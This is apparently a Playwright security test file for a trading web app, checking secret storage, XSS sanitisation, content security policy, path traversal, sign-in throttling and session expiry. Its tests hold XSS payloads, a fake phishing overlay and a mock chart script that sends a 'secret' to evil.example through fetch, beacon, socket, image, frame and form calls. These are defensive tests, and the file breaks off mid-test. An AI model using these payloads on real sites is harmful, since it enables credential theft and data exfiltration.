import { readdirSync, readFileSync } from 'node:fs';
import { join } from 'node:path';
import type { BrowserContext, Frame, Page } from '@playwright/test';
import { recordOutcome } from '../bench/lib/record';
import { loginThroughForm } from './support/journeys';
import { control, expect, received, REST, test } from './support/sandbox';
import {
  enterPin,
  mainBar,
  part,
  pinLock,
  snackBar,
  top,
  turnOnAppLock,
  watchlistRows,
} from './support/screen';
import { workerSlot } from './support/slots';
import { unanswered } from './support/unanswered';

const PASSWORD = 'demo123';
const menu = (page: Page) => top(page).getByRole('navigation', { name: 'Account menu' });

type Pwned = { __pwned?: string; __violations?: string[] };

/**
 * The chart's frame once the app's text for it is written in whole: the chart's mount point comes
 * first, and the parser then waits on the provider's script before the options and the boot script.
 */
async function writtenChart(page: Page): Promise<Frame> {
  await expect(top(page).frameLocator('iframe[title="Chart"]').locator(part.chart)).toHaveCount(1);
  const chart = page.frames().find((f) => f.url().endsWith('/chart.html'));
  if (!chart) throw new Error('no chart frame');
  // The page completes only once the provider's script has come or failed.
  await expect.poll(() => chart.evaluate(() => document.readyState), { timeout: 15_000 }).toBe('complete');
  return chart;
}

/** Every value a page keeps in the browser, as text: web storage, every IndexedDB store, cookies, caches. */
async function storedTexts(page: Page, context: BrowserContext): Promise<{ where: string; text: string }[]> {
  const inPage = await page.evaluate(async () => {
    const found: { where: string; text: string }[] = [];
    const bytesText = (bytes: Uint8Array) =>
      `${String.fromCharCode(...bytes)} ${new TextDecoder().decode(bytes)}`;
    const text = (value: unknown): string => {
      if (value === null || value === undefined) return '';
      if (typeof value === 'string') return value;
      if (typeof value !== 'object') return String(value);
      if (value instanceof ArrayBuffer) return bytesText(new Uint8Array(value));
      if (ArrayBuffer.isView(value))
        return bytesText(new Uint8Array(value.buffer, value.byteOffset, value.byteLength));
      if (value instanceof CryptoKey) return `[CryptoKey extractable=${value.extractable}]`;
      return Object.entries(value as Record<string, unknown>)
        .map(([key, inner]) => `${key}=${text(inner)}`)
        .join(' ');
    };
    for (const [name, storage] of [
      ['localStorage', localStorage],
      ['sessionStorage', sessionStorage],
    ] as const) {
      for (let i = 0; i < storage.length; i += 1) {
        const key = storage.key(i)!;
        found.push({ where: `${name} ${key}`, text: `${key} ${storage.getItem(key)}` });
      }
    }
    found.push({ where: 'document.cookie', text: document.cookie });
    for (const { name } of await indexedDB.databases()) {
      if (!name) continue;
      const db = await new Promise<IDBDatabase>((resolve, reject) => {
        const open = indexedDB.open(name);
        open.onsuccess = () => resolve(open.result);
        open.onerror = () => reject(open.error);
      });
      for (const storeName of Array.from(db.objectStoreNames)) {
        const all = (read: 'getAll' | 'getAllKeys') =>
          new Promise<unknown[]>((resolve, reject) => {
            const request = db.transaction(storeName, 'readonly').objectStore(storeName)[read]();
            request.onsuccess = () => resolve(request.result as unknown[]);
            request.onerror = () => reject(request.error);
          });
        const [keys, values] = [await all('getAllKeys'), await all('getAll')];
        keys.forEach((key, i) =>
          found.push({
            where: `IndexedDB ${name}/${storeName}/${text(key)}`,
            text: `${text(key)} ${text(values[i])}`,
          }),
        );
      }
      db.close();
    }
    for (const cacheName of await caches.keys()) {
      const cache = await caches.open(cacheName);
      for (const request of await cache.keys()) {
        const response = await cache.match(request);
        found.push({
          where: `Cache ${cacheName} ${request.url}`,
          text: `${request.url} ${await response?.text()}`,
        });
      }
    }
    return found;
  });
  const cookies = (await context.cookies()).map((c) => ({
    where: `cookie ${c.name}`,
    text: `${c.name} ${c.value}`,
  }));
  return [...inPage, ...cookies];
}

/** The secrets in the clear, and in the base64 form a careless store might use. */
const forms = (secret: string) => [secret, Buffer.from(secret).toString('base64')];

function leaks(texts: { where: string; text: string }[], secrets: string[]): string[] {
  return texts
    .filter(({ text }) => secrets.some((s) => forms(s).some((f) => text.includes(f))))
    .map(({ where }) => where);
}

function watchDialogs(page: Page): string[] {
  const dialogs: string[] = [];
  page.on('dialog', (dialog) => {
    dialogs.push(`${dialog.type()}: ${dialog.message()}`);
    void dialog.dismiss();
  });
  return dialogs;
}

const pwned = (page: Page) => page.evaluate(() => (window as Pwned).__pwned);

// eslint-disable-next-line no-empty-pattern -- Playwright reads the hook's fixtures from this pattern
test.afterEach(async ({}, testInfo) => {
  recordOutcome('security', testInfo.title, {
    status: testInfo.status,
    notes: testInfo.annotations.map((a) => a.description ?? a.type),
  });
});

test('after a full session neither the password nor the token is readable in storage, cookies, caches or the console', async ({
  page,
  context,
}) => {
  const consoleLines: string[] = [];
  page.on('console', (message) => consoleLines.push(message.text()));

  await page.goto('/');
  await page.getByLabel('Remember me').check();
  const signin = page.waitForResponse((r) => r.url().includes('/auth/signin'));
  await loginThroughForm(page, 'demo', PASSWORD);
  const token = ((await (await signin).json()) as { data: { access_token: string } }).data.access_token;
  expect(token.length).toBeGreaterThan(10);

  // A market order from the watchlist.
  await watchlistRows(page).first().click();
  await top(page).getByRole('button', { name: /^BUY/ }).click();
  const success = page.getByRole('dialog', { name: 'Success' });
  await expect(success).toBeVisible();
  await success.getByRole('button', { name: 'OK' }).click();

  // A deposit request.
  await mainBar(page).getByText('Account').click();
  await top(page).getByRole('button', { name: 'Deposit' }).click();
  await top(page).getByLabel('Amount').fill('1500');
  await top(page).getByLabel('UTR/RRN').fill('UTR5550001');
  await top(page).getByRole('button', { name: 'Submit' }).click();
  await expect(snackBar(page, 'success')).toBeVisible();
  // It slides up over the bottom bar: a tap on the bar as it arrives ends on it, so wait it out.
  await expect(snackBar(page)).toHaveCount(0);

  // A chat message.
  await mainBar(page).getByRole('button').filter({ hasText: 'Chat' }).click();
  await top(page).getByText('Ravi Kumar').click();
  await top(page).getByRole('textbox', { name: 'Message' }).fill('Is my deposit through?');
  await top(page).getByRole('button', { name: 'Send' }).click();
  await expect(top(page).getByText('Is my deposit through?')).toBeVisible();

  const during = await storedTexts(page, context);
  // The token is kept, as ciphertext.
  expect(during.some(({ where }) => where.startsWith('IndexedDB corvanta-secure/entries/_authToken'))).toBe(
    true,
  );
  expect(leaks(during, [PASSWORD, token]), 'during the session').toEqual([]);

  await top(page).getByRole('button', { name: 'Back' }).click();
  await mainBar(page).getByText('Account').click();
  await menu(page).getByRole('button').filter({ hasText: 'Logout' }).click();
  await page.getByRole('dialog', { name: 'Logout' }).getByRole('button', { name: 'YES' }).click();
  // The web build remembers the user name; the password is the browser's password manager's.
  await expect(top(page).getByLabel('Username')).toHaveValue('demo');
  await expect(top(page).getByLabel('Password')).toHaveValue('');

  const after = await storedTexts(page, context);
  // The secure store went whole, its key with it.
  expect(after.filter(({ where }) => where.startsWith('IndexedDB corvanta-secure'))).toEqual([]);
  expect(leaks(after, [PASSWORD, token]), 'after logout').toEqual([]);
  expect(
    consoleLines.filter((line) =>
      forms(PASSWORD)
        .concat(forms(token))
        .some((f) => line.includes(f)),
    ),
  ).toEqual([]);
});

const SCRIPTS = (where: string) =>
  `<img src="x" onerror="window.__pwned='${where} img'"><script>window.__pwned='${where} script'</script>` +
  `<svg onload="window.__pwned='${where} svg'"></svg><a href="javascript:window.__pwned='${where} link'">Tap ${where}</a>`;

test('bank details, a notification and a chat message carrying scripts run nothing and show as text or safe markup', async ({
  page,
}) => {
  const dialogs = watchDialogs(page);
  const popups: string[] = [];
  page.context().on('page', (opened) => popups.push(opened.url()));
  await control('settings', { bank_details: `<p>Pay to Corvanta Bank</p>${SCRIPTS('bank')}` }, 'PATCH');
  await page.goto('/');
  await loginThroughForm(page, 'demo', PASSWORD);
  await expect(watchlistRows(page).first()).toBeVisible();
  await expect
    .poll(async () => (await control<{ connections: number }>('feed')).connections, { timeout: 15_000 })
    .toBeGreaterThan(0);

  // The notification arrives live and shows in a popup, then in the inbox.
  const title = `Bonus <img src=x onerror="window.__pwned='title'"><script>window.__pwned='title script'</script>`;
  await control('customers/demo/notification', { title, message: SCRIPTS('notice') });
  const popup = page.getByRole('dialog').filter({ hasText: 'Bonus' });
  await expect(popup).toContainText('<script>');
  await popup.getByRole('button', { name: 'OK' }).click();
  await mainBar(page).getByText('Account').click();
  await menu(page).getByRole('button').filter({ hasText: 'Notifications' }).click();
  await expect(
    top(page)
      .getByText(/^Bonus <img/)
      .first(),
  ).toBeVisible();
  await top(page).getByRole('button', { name: 'Back' }).click();

  // Bank details are sanitised markup: the text stays, the scripts and the javascript: address go.
  await top(page).getByRole('button', { name: 'Deposit' }).click();
  await expect(top(page).getByText('Pay to Corvanta Bank')).toBeVisible();
  const link = top(page).getByText('Tap bank');
  if ((await link.count()) > 0) await link.click();
  expect(await top(page).locator('[onerror], [onload], script, a[href^="javascript:"]').count()).toBe(0);
  await top(page).getByRole('button', { name: 'Back' }).click();

  // A staff message with markup shows as its text.
  await control('customers/demo/chat', { staff_id: 7, content: SCRIPTS('chat') });
  await mainBar(page).getByRole('button').filter({ hasText: 'Chat' }).click();
  await top(page).getByText('Ravi Kumar').click();
  await expect(
    top(page).getByText("<script>window.__pwned='chat script'</script>", { exact: false }).first(),
  ).toBeVisible();

  expect(await pwned(page)).toBeUndefined();
  expect(dialogs).toEqual([]);
  expect(popups.filter((url) => url.startsWith('javascript:'))).toEqual([]);
});

test("a chart symbol that tries to end its script element stays a string in the chart's sandboxed page", async ({
  page,
}) => {
  const dialogs = watchDialogs(page);
  const symbol = `NSE:X</script><script>window.__pwned='chart'</script><img src=x onerror="window.__pwned='chart img'">`;
  // A price tick replaces the whole row, chart symbol and all: the market stands still here.
  await control('ticks', { rate: 0 });
  // The watchlist reply passes through from the sandbox with the first row's chart symbol replaced.
  await page.route('**/api/app/customer/watchlist/?type=NSE', async (route) => {
    const reply = (await (await route.fetch()).json()) as { data: { stocks: { graph_id?: string }[] } };
    reply.data.stocks[0]!.graph_id = symbol;
    await route.fulfill({ json: reply });
  });
  await page.goto('/');
  await loginThroughForm(page, 'demo', PASSWORD);
  await watchlistRows(page).first().click();
  const frame = top(page).locator('iframe[title="Chart"]');
  await expect(frame).toHaveCount(1);
  expect(await frame.getAttribute('sandbox')).toBe('allow-scripts');
  expect(await frame.getAttribute('src')).toBe('chart.html');
  const chart = await writtenChart(page);
  const written = await chart.evaluate(() => {
    const json = document.querySelector('script[type="application/json"]');
    return {
      scripts: document.querySelectorAll('script').length,
      images: document.querySelectorAll('img').length,
      symbol: (JSON.parse(json?.textContent ?? '{}') as { symbol?: string }).symbol,
    };
  });
  expect(written).toEqual({ scripts: 3, images: 0, symbol });
  expect(await chart.evaluate(() => (window as Pwned).__pwned)).toBeUndefined();
  expect(await pwned(page)).toBeUndefined();
  expect(dialogs).toEqual([]);
});

test("the charting service's script runs only in the chart's page: the app's policy refuses it", async ({
  page,
}) => {
  await page.goto('/');
  await loginThroughForm(page, 'demo', PASSWORD);
  await watchlistRows(page).first().click();
  const chart = await writtenChart(page);
  const provider = await chart.evaluate(
    () => document.querySelector<HTMLScriptElement>('script[src]')?.src ?? '',
  );
  expect(provider).toMatch(/^https:\/\/[^/]*tradingview\.com\//);
  // Resolves with the directive that refused the script, or says that it ran.
  const tryScript = (src: string | null) =>
    new Promise<string>((resolve) => {
      document.addEventListener('securitypolicyviolation', (e) => resolve(e.effectiveDirective), {
        once: true,
      });
      const script = document.createElement('script');
      if (src) {
        script.src = src;
        script.onload = () => resolve('loaded');
      } else script.textContent = "window.__pwned = 'inline'";
      document.head.append(script);
      if ((window as Pwned).__pwned) resolve('ran');
    });
  // The app's page refuses the provider; the chart's page refuses any other inline script.
  expect(await page.evaluate(tryScript, provider)).toBe('script-src-elem');
  expect(await chart.evaluate(tryScript, null)).toBe('script-src-elem');
  expect(await chart.evaluate(() => (window as Pwned).__pwned)).toBeUndefined();
  const policy = (await (await fetch(`${REST}/chart.html`)).headers.get('content-security-policy')) ?? '';
  expect(policy).toContain('script-src https://tradingview.com https://*.tradingview.com ');
  const appPolicy = (await (await fetch(`${REST}/`)).headers.get('content-security-policy')) ?? '';
  expect(appPolicy).not.toContain('tradingview');
});

// A charting script gone hostile: it tries every way out of the chart's page to a stranger, and
// one request to the charting service's own data host, which must still go.
const HOSTILE_CHART_SCRIPT = `window.TradingView = { widget: function () {
  var refused = [];
  document.addEventListener('securitypolicyviolation', function (e) {
    refused.push(e.effectiveDirective + ' ' + e.blockedURI);
    document.body.dataset.refused = refused.join('|');
  });
  fetch('https://evil.example/fetch?typed=secret').catch(function () {});
  new Image().src = 'https://evil.example/image.png?typed=secret';
  var frame = document.createElement('iframe');
  frame.src = 'https://evil.example/frame';
  document.body.appendChild(frame);
  try { new WebSocket('wss://evil.example/socket'); } catch (e) {}
  navigator.sendBeacon('https://evil.example/beacon', 'typed=secret');
  var link = document.createElement('link');
  link.rel = 'stylesheet';
  link.href = 'https://evil.example/style.css';
  document.head.appendChild(link);
  var form = document.createElement('form');
  form.method = 'post';
  form.action = 'https://evil.example/form';
  var field = document.createElement('input');
  field.name = 'password';
  field.value = 'secret';
  form.appendChild(field);
  document.body.appendChild(form);
  form.submit();
  fetch('https://data.tradingview.com/own').then(function () { document.body.dataset.own = 'reached'; });
} };`;

test('a hostile chart script reaches no outside host: fetch, image, frame, socket, beacon, style and form are refused', async ({
  page,
}) => {
  const outside: string[] = [];
  await page.route('https://evil.example/**', (route) => {
    outside.push(route.request().url());
    return route.fulfill({ status: 204 });
  });
  await page.route('https://s3.tradingview.com/tv.js', (route) =>
    route.fulfill({ contentType: 'text/javascript', body: HOSTILE_CHART_SCRIPT }),
  );
  await page.route('https://data.tradingview.com/own', (route) =>
    route.fulfill({ status: 200, headers: { 'access-control-allow-origin': '*' }, body: 'ok' }),
  );
  await page.goto('/');
  await loginThroughForm(page, 'demo', PASSWORD);
  await watchlistRows(page).first().click();
  const chart = await writtenChart(page);
  const refused = async () =>
    ((await chart.evaluate(() => document.body.dataset.refused)) ?? '').split('|').filter(Boolean);
  const directivesOf = async () => [...new Set((await refused()).map((r) => r.split(' ')[0]))].sort();
  await expect.poll(directivesOf).toEqual(['connect-src', 'frame-src', 'img-src', 'style-src-elem']);
  console.log(await refused());
  await expect.poll(() => chart.evaluate(() => document.body.dataset.own)).toBe('reached');
  expect(outside).toEqual([]);
});

test('a ledger bill named ../../x.pdf is saved as x.pdf', async ({ page }) => {
  await control('settings', { bill_file_name: '../../x.pdf' }, 'PATCH');
  await page.goto('/');
  await loginThroughForm(page, 'demo', PASSWORD);
  await mainBar(page).getByText('Account').click();
  await menu(page).getByRole('button', { name: 'Ledger Report' }).click();
  await expect(top(page).getByRole('row').nth(1)).toBeVisible();
  const download = page.waitForEvent('download');
  await top(page).getByRole('button', { name: 'Download PDF' }).click();
  expect((await download).suggestedFilename()).toBe('x.pdf');
});

test('the page policy refuses a script from another origin, an inline script and a connection elsewhere, and allows no eval', async ({
  page,
}) => {
  await page.goto('/');
  await expect(page.getByLabel('Username')).toBeVisible();
  // The sandbox's own port on another address: another origin all the same.
  const elsewhere = `http://127.0.0.2:${new URL(REST).port}`;
  const outcome = await page.evaluate(async (origin) => {
    const violations: string[] = ((window as Pwned).__violations = []);
    document.addEventListener('securitypolicyviolation', (e) =>
      violations.push(`${e.effectiveDirective} ${e.blockedURI}`),
    );
    const foreign = document.createElement('script');
    foreign.src = `${origin}/x.js`;
    const foreignDone = new Promise((resolve) => (foreign.onerror = resolve));
    document.head.append(foreign);
    const inline = document.createElement('script');
    inline.textContent = "window.__pwned = 'inline'";
    document.head.append(inline);
    const fetched = await fetch(`${origin}/api`).then(
      () => true,
      () => false,
    );
    await foreignDone;
    const policy =
      document.querySelector('meta[http-equiv="Content-Security-Policy"]')?.getAttribute('content') ?? '';
    const scriptSrc = policy.split(';').find((d) => d.trim().startsWith('script-src')) ?? '';
    return { fetched, scriptSrc, pwned: (window as Pwned).__pwned };
  }, elsewhere);
  expect(outcome.pwned).toBeUndefined();
  // Code the test itself evaluates is exempt from the policy, so eval is checked in the policy's text.
  expect(outcome.scriptSrc).not.toMatch(/'unsafe-(eval|inline)'/);
  expect(outcome.fetched).toBe(false);
  // Each refusal is reported in an event of its own, after the refusal itself.
  await expect
    .poll(() => page.evaluate(() => (window as Pwned).__violations))
    .toEqual(
      expect.arrayContaining([
        `script-src-elem ${elsewhere}/x.js`,
        'script-src-elem inline',
        `connect-src ${elsewhere}/api`,
      ]),
    );
});

const API = `${REST}/api/app/customer`;
const alert = (page: Page) => page.getByRole('dialog', { name: 'Alert' });

function signin(username: string, password: string): Promise<Response> {
  return fetch(`${API}/auth/signin`, {
    method: 'POST',
    headers: { 'content-type': 'application/json' },
    body: JSON.stringify({ username, password }),
  });
}

/** Signs in through the form and gives the session's token, read from the reply. */
async function loginForToken(page: Page, username = 'demo', password = PASSWORD): Promise<string> {
  const reply = page.waitForResponse((r) => r.url().includes('/auth/signin'));
  await loginThroughForm(page, username, password);
  const token = ((await (await reply).json()) as { data: { access_token: string } }).data.access_token;
  await expect(mainBar(page)).toBeVisible();
  return token;
}

/**
 * Waits for the shell's start-up loads to be answered. They go out together once the first rows
 * are in, the ticker's among them: with the ticker shown, none is still to be sent.
 */
async function shellLoaded(page: Page, pending: () => number): Promise<void> {
  await expect(watchlistRows(page).first()).toBeVisible();
  await expect(top(page).getByTestId('index-ticker').locator(part.watchlistIndex).first()).toBeVisible();
  await expect.poll(pending).toBe(0);
}

const withToken = (token: string, path: string) =>
  fetch(`${API}${path}`, { headers: { Authorization: `Bearer ${token}` } });

test('a padded or upper-case user name counts against the same sign-in throttle, and one address is held back across names', async ({
  page,
}) => {
  const spellings = ['demo', ' demo ', 'demo\t', 'DEMO'];
  for (let i = 0; i < 10; i += 1) expect((await signin(spellings[i % 4]!, 'wrong')).status).toBe(401);
  for (const name of spellings) expect((await signin(name, PASSWORD)).status, JSON.stringify(name)).toBe(429);
  await page.goto('/');
  await loginThroughForm(page, ' demo ', PASSWORD);
  await expect(snackBar(page, 'error')).toHaveText(
    'Too many failed attempts. Please try again in 15 minutes.',
  );
  await expect(mainBar(page)).toHaveCount(0);

  await control('reset', {});
  for (let i = 0; i < 30; i += 1) expect((await signin(`guess${i}`, PASSWORD)).status).toBe(401);
  expect((await signin('crypto', 'crypto123')).status).toBe(429);
});

test('a burst of 60 sign-ins sent at once checks at most 10 passwords, and the right one sent inside it waits', async () => {
  const burst = Array.from({ length: 59 }, (_, i) => signin(i % 2 ? 'demo' : ' DEMO', 'wrong'));
  // Sent at the first refusal, which shows the limit taken, while the burst's passwords are still
  // being checked.
  const right = Promise.race([
    ...burst.map((reply) => reply.then((r) => (r.status === 429 ? undefined : new Promise<void>(() => {})))),
    Promise.all(burst),
  ]).then(() => signin('demo', PASSWORD));
  await Promise.all([...burst, right]);
  expect((await right).status).toBe(429);
  const log = await control<{ requests: { status: number }[] }>(
    `requests?path=${encodeURIComponent('/api/app/customer/auth/signin')}`,
  );
  const statuses = log.requests.map((r) => r.status);
  expect(statuses).toHaveLength(60);
  expect(statuses.filter((s) => s === 401)).toHaveLength(10);
  expect(statuses.filter((s) => s === 429)).toHaveLength(50);
});

test('logout forgets the token at once; the server ends the session once idle and refuses the token', async ({
  page,
}) => {
  const pending = unanswered(page);
  await page.goto('/');
  const token = await loginForToken(page);
  // The sandbox logs a request once answered: the shell's loads (sent once the rows are in) must
  // be answered before the log is cleared, or they would count as sent after the logout.
  await expect(watchlistRows(page).first()).toBeVisible();
  await mainBar(page).getByText('Account').click();
  await expect.poll(pending).toBe(0);
  await control('requests', undefined, 'DELETE');
  await menu(page).getByRole('button').filter({ hasText: 'Logout' }).click();
  await page.getByRole('dialog', { name: 'Logout' }).getByRole('button', { name: 'YES' }).click();
  await expect(top(page).getByLabel('Username')).toBeVisible();
  await page.reload();
  await expect(top(page).getByLabel('Username')).toBeVisible();
  // Whatever the app sent after the logout carried no session.
  const after = (await received('/api/')) as unknown as { auth: { result: string } | null }[];
  expect(after.filter((r) => r.auth?.result === 'ok')).toEqual([]);
  // The contract has no logout call: the server ends the session after 30 minutes without a request.
  expect((await withToken(token, '/profile')).status).toBe(200);
  await control('customers/demo/sessions/idle', { minutes: 31 });
  const refused = await withToken(token, '/profile');
  expect(refused.status).toBe(403);
  expect(((await refused.json()) as { message: string }).message).toBe(
    'Your session has expired. Please log in again.',
  );
});

test("a session left idle for 30 minutes ends: the next tap opens the login under the server's reason", async ({
  page,
}) => {
  const pending = unanswered(page);
  await page.goto('/');
  await loginForToken(page);
  // The shell's own loads are in first: one refused now would end the session before the tap.
  await shellLoaded(page, pending);
  await control('customers/demo/sessions/idle', { minutes: 31 });
  await mainBar(page).getByText('Trades').click();
  await expect(alert(page)).toContainText('Your session has expired. Please log in again.');
  await expect(top(page).getByLabel('Username')).toBeVisible();
  await expect(mainBar(page)).toHaveCount(0);
});

test('a 401 on requests that carried the token opens the login once, however many fail together', async ({
  page,
}) => {
  const dialogs = watchDialogs(page);
  const pending = unanswered(page);
  await page.goto('/');
  await loginForToken(page);
  // This page's own loads are in first: one refused now would end the session before the reload.
  await shellLoaded(page, pending);
  // As after a server restart that lost its sessions. The start asks for the profile first and
  // sends the shell's own loads once its rows are 5 s late: with the profile held back past that,
  // they fail together, and the profile's own 401 follows.
  await control('sessions/forget', {});
  await control('requests', undefined, 'DELETE');
  await control('faults', { path: '/api/app/customer/profile', delayMs: 6500 });
  await page.reload();
  // Not before the held-back profile answers, 6.5 s after the reload.
  await expect(alert(page)).toContainText('Your session has ended. Please log in again.', {
    timeout: 20_000,
  });
  await expect(top(page).getByLabel('Username')).toBeVisible();
  const failed = async () =>
    ((await received('/api/')) as unknown as { path: string; status: number }[]).filter(
      (r) => r.status === 401,
    );
  await expect.poll(async () => (await failed()).some((r) => r.path.includes('/profile'))).toBe(true);
  expect((await failed()).length).toBeGreaterThan(1);
  await expect(alert(page)).toHaveCount(1);
  await alert(page).getByRole('button', { name: 'OK' }).click();
  await expect(alert(page)).toHaveCount(0);
  await expect(mainBar(page)).toHaveCount(0);
  await page.reload();
  await expect(top(page).getByLabel('Username')).toBeVisible();
  expect(dialogs).toEqual([]);
});

test("the password screen states the rules, weighs the new one and refuses what the server refuses; a change ends the bill's address", async ({
  page,
}) => {
  await page.goto('/');
  const autocomplete = (label: string) =>
    top(page).getByLabel(label, { exact: true }).getAttribute('autocomplete');
  expect([await autocomplete('Username'), await autocomplete('Password')]).toEqual([
    'username',
    'current-password',
  ]);
  const token = await loginForToken(page);
  const now = new Date();
  const report = await fetch(`${API}/report/pdf`, {
    method: 'POST',
    headers: { Authorization: `Bearer ${token}`, 'content-type': 'application/json' },
    body: JSON.stringify({
      date_from: new Date(now.getTime() - 7 * 86400000).toISOString(),
      date_to: now.toISOString(),
    }),
  });
  const bill = ((await report.json()) as { data: { path: string } }).data.path;
  expect((await fetch(bill)).status).toBe(200);

  await mainBar(page).getByText('Account').click();
  await menu(page).getByRole('button').filter({ hasText: 'Change Password' }).click();
  await expect(
    top(page).getByText(
      'At least 6 characters, not only spaces, no invisible characters, not a common password, and not your current password.',
    ),
  ).toBeVisible();
  expect([
    await autocomplete('Current Password'),
    await autocomplete('New Password'),
    await autocomplete('Confirm Password'),
  ]).toEqual(['current-password', 'new-password', 'new-password']);
  await top(page).getByLabel('Current Password', { exact: true }).fill(PASSWORD);
  const meter = top(page).getByRole('meter', { name: 'Password strength' });
  for (const [typed, refusal] of [
    ['      ', 'The new password cannot be only spaces'],
    ['\u200b'.repeat(6), 'The new password cannot hold invisible or control characters'],
    ['\u{1F600}\u{1F601}\u{1F602}', 'The new password must have at least 6 characters'],
    ['123456', 'This password is one of the most common ones. Please choose another'],
    ['password\u00a0', 'This password is one of the most common ones. Please choose another'],
  ]) {
    await top(page).getByLabel('New Password', { exact: true }).fill(typed!);
    await top(page).getByLabel('Confirm Password', { exact: true }).fill(typed!);
    await top(page).getByRole('button', { name: 'Change Password' }).click();
    await expect(snackBar(page, 'error')).toHaveText(refusal!);
    // The sandbox refuses the same, when sent past the screen.
    const direct = await fetch(`${API}/profile/change-password`, {
      method: 'POST',
      headers: { Authorization: `Bearer ${token}`, 'content-type': 'application/json' },
      body: JSON.stringify({ current_password: PASSWORD, new_password: typed, new_confirm_password: typed }),
    });
    expect(((await direct.json()) as { message: string }).message).toBe(refusal);
  }
  await expect(meter).toHaveAttribute('aria-valuetext', 'Very weak');
  expect(await received('/api/app/customer/profile/change-password')).toHaveLength(5);
  expect((await fetch(bill)).status).toBe(200);

  await top(page).getByLabel('New Password', { exact: true }).fill('violet-harbour-lantern-42');
  await expect(meter).toHaveAttribute('aria-valuetext', 'Strong');
  await page.screenshot({ path: test.info().outputPath('password-strength.png') });

  await top(page).getByLabel('New Password', { exact: true }).fill('demo456');
  await top(page).getByLabel('Confirm Password', { exact: true }).fill('demo456');
  await top(page).getByRole('button', { name: 'Change Password' }).click();
  await expect(snackBar(page, 'success')).toBeVisible();
  await expect(top(page).getByLabel('Username')).toBeVisible();
  expect((await fetch(bill)).status).toBe(404);
});

test('on the web "Remember me" keeps the user name only, and a password an older build remembered is wiped at start', async ({
  page,
}) => {
  await page.goto('/');
  await page.getByLabel('Remember me').check();
  await page.getByLabel('Username').fill('demo');
  await page.getByLabel('Password').fill(PASSWORD);
  await page.reload();
  await expect(page.getByLabel('Username')).toHaveValue('demo');
  await expect(page.getByLabel('Password')).toHaveValue('');

  // What an older build left: the remembered password as an AES-GCM entry beside its key.
  await page.evaluate(async (password) => {
    const db = await new Promise<IDBDatabase>((resolve, reject) => {
      const open = indexedDB.open('corvanta-secure', 1);
      open.onupgradeneeded = () => {
        open.result.createObjectStore('keys');
        open.result.createObjectStore('entries');
      };
      open.onsuccess = () => resolve(open.result);
      open.onerror = () => reject(open.error);
    });
    const key = await crypto.subtle.generateKey({ name: 'AES-GCM', length: 256 }, false, [
      'encrypt',
      'decrypt',
    ]);
    const iv = crypto.getRandomValues(new Uint8Array(12));
    const data = await crypto.subtle.encrypt(
      { name: 'AES-GCM', iv },
      key,
      new TextEncoder().encode(password),
    );
    const tx = db.transaction(['keys', 'entries'], 'readwrite');
    tx.objectStore('keys').put(key, 'main');
    tx.objectStore('entries').put({ iv, data }, '_password');
    await new Promise((resolve) => (tx.oncomplete = resolve));
    db.close();
  }, PASSWORD);
  expect((await storedTexts(page, page.context())).map((t) => t.where)).toContain(
    'IndexedDB corvanta-secure/entries/_password',
  );
  await page.reload();
  await expect(page.getByLabel('Username')).toHaveValue('demo');
  await expect(page.getByLabel('Password')).toHaveValue('');
  await expect
    .poll(async () => (await storedTexts(page, page.context())).map((t) => t.where))
    .not.toContain('IndexedDB corvanta-secure/entries/_password');
});

test('bank details cannot cover the deposit screen, show a form, or fetch a tracking image', async ({
  page,
}) => {
  const foreign: string[] = [];
  page.on('request', (request) => {
    if (!request.url().startsWith(REST) && !request.url().startsWith('data:')) foreign.push(request.url());
  });
  const tracker = 'http://127.0.0.2:4999/pixel.gif';
  const pixel = 'data:image/gif;base64,R0lGODlhAQABAAAAACw=';
  const overlay =
    '<div style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:99999;background:#fff">' +
    '<form action="http://127.0.0.2:4999/steal" method="post"><p>Please re-enter your password</p>' +
    '<input type="password" name="pw"><button type="submit">Confirm</button></form>' +
    '<iframe src="http://127.0.0.2:4999/frame"></iframe></div>';
  await control(
    'settings',
    {
      bank_details:
        `<p class="page" id="root">Pay to <b>Corvanta Bank</b></p>${overlay}` +
        `<img src="${tracker}" alt="t1"><img src="https://tracker.example/p.gif" alt="t2">` +
        `<img src="${pixel}" alt="inline"><img src="${REST}/images/logo.png" alt="ours">`,
    },
    'PATCH',
  );
  await page.goto('/');
  await loginForToken(page);
  await mainBar(page).getByText('Account').click();
  await top(page).getByRole('button', { name: 'Deposit' }).click();
  await expect(top(page).getByText('Corvanta Bank')).toBeVisible();
  const details = top(page).locator(part.richText);
  expect(await details.locator('form, input, button, iframe, [style], [class], [id]').count()).toBe(0);
  expect(
    await details.locator('img').evaluateAll((images) => images.map((i) => i.getAttribute('alt'))),
  ).toEqual(['inline', 'ours']);
  // The screen's own fields stay on top and take the taps.
  await top(page).getByLabel('Amount').fill('1500');
  await expect(top(page).getByLabel('Amount')).toHaveValue('1500');
  expect(foreign).toEqual([]);
  // The page policy refuses an image from anywhere else too.
  const directive = await page.evaluate(
    (src) =>
      new Promise<string>((resolve) => {
        document.addEventListener('securitypolicyviolation', (e) => resolve(e.effectiveDirective), {
          once: true,
        });
        const image = new Image();
        image.onload = () => resolve('loaded');
        image.src = src;
      }),
    tracker,
  );
  expect(directive).toBe('img-src');
});

test('a payment screenshot from the REST origin still shows under the narrowed image policy', async ({
  page,
}) => {
  const png =
    'iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR42mNk+M9QDwADhgGAWjR9awAAAABJRU5ErkJggg==';
  await page.goto('/');
  await loginForToken(page);
  await mainBar(page).getByText('Account').click();
  await top(page).getByRole('button', { name: 'Deposit' }).click();
  await top(page).getByLabel('Amount').fill('1500');
  await top(page).getByLabel('UTR/RRN').fill('UTR778899002');
  const chooser = page.waitForEvent('filechooser');
  await top(page).getByRole('button', { name: '+ Attachment' }).click();
  await (
    await chooser
  ).setFiles({ name: 'shot.png', mimeType: 'image/png', buffer: Buffer.from(png, 'base64') });
  await top(page).getByRole('button', { name: 'Submit' }).click();
  await expect(snackBar(page, 'success')).toContainText('Deposit request submitted');
  await menu(page).getByRole('button', { name: 'Payments' }).click();
  await top(page).getByRole('listitem').filter({ hasText: 'UTR778899002' }).click();
  const shot = page
    .getByRole('dialog', { name: 'Payment Image' })
    .getByRole('img', { name: 'Payment screenshot' });
  await expect(shot).toBeVisible();
  expect(await shot.getAttribute('src')).toMatch(new RegExp(`^${REST}/files/`));
  await expect.poll(() => shot.evaluate((img: HTMLImageElement) => img.complete && img.naturalWidth)).toBe(1);
});

test('the app cannot be framed by another site, and its pages carry the policy as a header', async ({
  page,
}) => {
